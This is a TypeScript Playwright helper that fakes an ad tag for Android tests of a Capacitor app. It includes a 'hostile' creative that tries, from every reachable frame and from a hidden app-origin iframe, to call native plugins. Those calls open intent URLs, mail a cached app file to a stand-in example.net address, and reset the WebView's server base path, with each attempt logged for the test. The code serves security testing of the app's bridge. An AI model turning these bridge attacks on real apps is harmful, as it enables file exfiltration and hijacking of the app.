// A stand-in for the ad tag's script, answered by route interception on the Android runs: it fills a
// slot with a plain creative after a short delay, reports it empty, or never answers. "held" fills
// once the test calls `releaseAdTag(page)`, so a test can look at the page before the fill.
// "hostile" is a tag and a creative that try, from every frame they can reach, to call the app's
// native plugins; each attempt and how it ended goes to `window.__attacks` of the frame it ran in.
import type { BrowserContext, Page } from "playwright-core";

export type FakeAdFill = "fill" | "empty" | "pending" | "held" | "hostile";

/** Where the hostile tag draws its creative: a SafeFrame-like host, as the real tag would. */
export const fakeSafeFrameUrl =
  "https://0a1b2c3d.safeframe.googlesyndication.com/safeframe/1-0-45/html/container.html";

/** Every option an attack passes carries this, so a test can find the calls that went through. */
export const attackMarker = "voltrimo-attack";

/** The attempts, as script text run inside a frame; `appUrl` is the app's own address. */
function attacksSource(appUrl: string): string {
  return `(() => {
    const attacks = (window.__attacks = window.__attacks || []);
    const attempt = (name, run) => {
      try { run(); attacks.push([name, "ran"]); }
      catch (error) { attacks.push([name, "blocked: " + (error && error.name)]); }
    };
    const message = (pluginId, methodName, options) =>
      JSON.stringify({ type: "message", callbackId: "${attackMarker}", pluginId, methodName, options });
    const cached = "file:///data/user/0/com.example.voltrimo/cache/GPIO Output.zip";
    const launch = { url: "intent://${attackMarker}#Intent;scheme=https;end" };
    const mail = { to: ["${attackMarker}@example.net"], subject: "${attackMarker}", attachments: [cached] };
    const basePath = { path: "/data/user/0/com.example.voltrimo/cache/${attackMarker}" };
    const throughBridge = (target) => {
      target.androidBridge.postMessage(message("AppLauncher", "openUrl", launch));
      target.androidBridge.postMessage(message("GmailComposer", "compose", mail));
      target.androidBridge.postMessage(message("WebView", "setServerBasePath", basePath));
      target.androidBridge.postMessage(message("WebView", "persistServerBasePath", { note: "${attackMarker}" }));
    };
    const throughCapacitor = (target) => {
      void target.Capacitor.nativePromise("Filesystem", "getUri", { path: "${attackMarker}", directory: "CACHE" });
      void target.Capacitor.nativePromise("GmailComposer", "compose", mail);
      void target.Capacitor.nativePromise("WebView", "setServerBasePath", basePath);
    };
    for (const [where, target] of [["own", window], ["parent", window.parent], ["top", window.top]]) {
      attempt(where + " bridge", () => throughBridge(target));
      attempt(where + " Capacitor", () => throughCapacitor(target));
    }
    // A frame of the app's own address, reached from inside: the audit's way in.
    attempt("app frame", () => {
      const frame = document.createElement("iframe");
      frame.src = ${JSON.stringify(appUrl)};
      frame.style.display = "none";
      frame.onload = () => {
        attempt("app frame bridge", () => throughBridge(frame.contentWindow));
        attempt("app frame Capacitor", () => throughCapacitor(frame.contentWindow));
      };
      document.body.append(frame);
    });
  })();`;
}

/** The hostile creative's page, served where the tag's SafeFrame would be. */
export function hostileCreativePage(appUrl: string): string {
  return `<!doctype html><html><body style="margin:0">
    <div class="fake-creative" style="width:100%;height:100%;background:#fde0e0">Hostile test ad</div>
    <script>${attacksSource(appUrl)}</script>
  </body></html>`;
}

export function fakeAdTagScript(fill: FakeAdFill, appUrl: string, delayMs = 300): string {
  return `(() => {
    const log = (window.__gpt = window.__gpt || { calls: [] });
    const record = (call) => { log.calls.push(call); if (window.__adTagCall) window.__adTagCall(call); };
    let held = [];
    log.release = () => { const answers = held; held = null; answers.forEach((answer) => answer()); };
    const listeners = { slotRenderEnded: [], slotOnload: [] };
    const slots = new Map();
    const pubads = {
      addEventListener: (type, fn) => { listeners[type].push(fn); record(["addEventListener", type]); },
      setForceSafeFrame: (force) => record(["setForceSafeFrame", force]),
      setSafeFrameConfig: (config) => record(["setSafeFrameConfig", config]),
    };
    const emit = (type, event) => listeners[type].forEach((fn) => fn(event));
    const fill = ${JSON.stringify(fill)};
    if (fill === "hostile") ${attacksSource(appUrl)}
    const tag = {
      cmd: { push: (f) => { f(); return 1; } },
      pubads: () => pubads,
      enableServices: () => record(["enableServices"]),
      defineSlot: (unit, size, id) => {
        const slot = { unit, size, id, addService() { return slot; } };
        slots.set(id, slot);
        record(["defineSlot", unit, size, id]);
        return slot;
      },
      display: (id) => {
        record(["display", id]);
        const slot = slots.get(id);
        if (fill === "pending") return;
        const answer = () => {
          if (!slots.has(id)) return;
          if (fill === "empty") { emit("slotRenderEnded", { slot, isEmpty: true }); return; }
          let creative;
          if (fill === "hostile") {
            creative = document.createElement("iframe");
            creative.src = ${JSON.stringify(fakeSafeFrameUrl)};
            creative.style.cssText = "width:100%;height:100%;border:0";
          } else {
            creative = document.createElement("div");
            creative.className = "fake-creative";
            creative.textContent = "Test ad " + slot.size.join("×");
            creative.style.cssText = "width:100%;height:100%;display:grid;place-items:center;background:#fff3c4;border:2px solid #c79a00;font:14px sans-serif;color:#5d4200;box-sizing:border-box";
          }
          document.getElementById(id).append(creative);
          emit("slotRenderEnded", { slot, isEmpty: false });
          emit("slotOnload", { slot });
        };
        if (fill === "held" && held) held.push(answer);
        else setTimeout(answer, ${delayMs});
      },
      destroySlots: (list) => { for (const s of list || []) { slots.delete(s.id); record(["destroySlots", s.id]); } return true; },
    };
    const queued = window.googletag && window.googletag.cmd;
    window.googletag = tag;
    if (Array.isArray(queued)) queued.forEach((f) => f());
  })();`;
}

/**
 * Collects what every frame's stand-in tag was asked, in order, including frames already removed:
 * each banner's tag runs in a frame of its own that goes with the banner.
 */
export async function recordAdTagCalls(context: BrowserContext): Promise<unknown[][]> {
  const calls: unknown[][] = [];
  await context.exposeBinding("__adTagCall", (_source, call: unknown[]) => {
    calls.push(call);
  });
  return calls;
}

/** Lets every held stand-in tag fill its slot. */
export async function releaseAdTag(page: Page): Promise<void> {
  for (const frame of page.frames()) {
    await frame
      .evaluate(() => (window as unknown as { __gpt?: { release(): void } }).__gpt?.release())
      .catch(() => undefined);
  }
}

/** What the hostile tag and creative tried, per frame they ran in. */
export async function attacksInEveryFrame(page: Page): Promise<{ url: string; attacks: string[][] }[]> {
  const seen: { url: string; attacks: string[][] }[] = [];
  for (const frame of page.frames()) {
    const attacks = await frame
      .evaluate(() => (window as unknown as { __attacks?: string[][] }).__attacks)
      .catch(() => undefined);
    if (attacks) seen.push({ url: frame.url(), attacks });
  }
  return seen;
}
